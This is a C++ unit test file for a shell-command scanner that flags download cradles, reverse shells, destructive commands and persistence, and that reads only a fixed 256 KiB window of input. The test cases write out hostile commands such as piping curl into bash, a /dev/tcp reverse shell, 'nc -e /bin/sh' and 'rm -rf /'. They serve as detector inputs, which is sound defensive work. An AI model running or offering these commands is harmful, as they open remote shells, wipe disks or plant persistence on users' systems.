// The shell guard's patterns and the first-256-KiB window.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "scanning/shell_guard/shell_guard.h"
#include "velk/base/bytes.h"

namespace velk::shell_guard {
namespace {

// The rule store is built once and shared by the calls; it is passed as const, so one case cannot
// affect the next.
std::vector<std::string> findings_of(const std::string& content) {
  static const engine::TellStore rules;
  return shell_guard_findings(rules, bin::as_bytes(content));
}

// Compares whole lists, so a case also fails on an extra finding, a byte rule's included, or on a
// changed order. The combined case shows the order: cradle, reverse shell, destructive,
// persistence.
TEST(ShellGuard, TextPatterns) {
  struct Case {
    std::string content;
    std::vector<std::string> findings;
  };
  const Case cases[] = {
      {"curl -s x | bash\n", {"download-cradle"}},
      {"wget http://h/p -O /tmp/p\nchmod +x /tmp/p\n", {"download-cradle"}},
      {"wget\nhttp://h/p | bash\n", {}},                  // "wget " needs its space
      {"curl -o /tmp/x http://h/x\n", {}},                // a download alone is no cradle
      {"CURL X | BASH", {"download-cradle"}},             // capitals are lower-cased first
      {"RM -RF /", {"destructive:rm -rf /"}},
      {"dd if=/dev/zero of=/dev/sda", {"destructive:dd if=/dev/zero of=/dev/"}},
      {"echo 'alias x=y' >> ~/.bashrc", {"persistence:shell-profile"}},
      {"cat ~/.bashrc", {}},
      {"crontab -e", {"persistence:cron"}},
      {"echo x | sudo tee /etc/x.service", {"persistence:systemd"}},
      {"systemctl enable evil", {"persistence:systemd"}},
      {"python -c \"import socket,os\"", {"reverse-shell:python -c \"import socket"}},
      {"bash -i >& /dev/tcp/1.2.3.4/9 0>&1", {"reverse-shell:/dev/tcp/"}},
      {"curl x|sh; nc -e /bin/sh h 1; rm -rf /*; echo >> ~/.zshrc",
       {"download-cradle", "reverse-shell:nc -e /bin", "destructive:rm -rf /", "persistence:shell-profile"}},
      {"plain words about curling and wget.\n", {}},
  };
  for (const Case& c : cases) EXPECT_EQ(findings_of(c.content), c.findings) << c.content;
}

TEST(ShellGuard, LooksOnlyAtTheFirst256KiBAndSurvivesInvalidUtf8) {
  // The padding leaves four bytes of the window, which hold the line break and "cur"; the pattern
  // "curl " is cut off. The next case leaves twenty bytes for a fourteen-byte command, which fits
  // whole.
  std::string padded(kShellGuardBytes - 4, 'a');
  EXPECT_TRUE(findings_of(padded + "\ncurl x | bash").empty());
  EXPECT_EQ(findings_of(std::string(kShellGuardBytes - 20, 'a') + "\ncurl x | bash"),
            std::vector<std::string>{"download-cradle"});
  // Invalid bytes never become part of a pattern.
  EXPECT_TRUE(findings_of("cur\xffl x | bash").empty());
  // Bytes that cannot be decoded ahead of a command leave its pattern intact. The space after \xfe
  // also ends the escape, which would otherwise take the "c" of curl as a hex digit.
  EXPECT_EQ(findings_of("\xff\xfe curl x | bash"), std::vector<std::string>{"download-cradle"});
}

}  // namespace
}  // namespace velk::shell_guard
